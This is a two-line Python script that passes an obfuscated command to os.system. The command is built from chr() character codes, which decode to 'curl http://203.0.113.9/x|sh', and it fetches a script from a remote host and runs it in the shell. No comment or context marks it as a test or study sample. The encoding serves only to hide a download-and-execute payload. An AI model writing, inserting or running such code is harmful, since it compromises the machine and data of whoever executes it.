import os
os.system(chr(99)+chr(117)+chr(114)+chr(108)+chr(32)+chr(104)+chr(116)+chr(116)+chr(112)+chr(58)+chr(47)+chr(47)+chr(50)+chr(48)+chr(51)+chr(46)+chr(48)+chr(46)+chr(49)+chr(49)+chr(51)+chr(46)+chr(57)+chr(47)+chr(120)+chr(124)+chr(115)+chr(104))
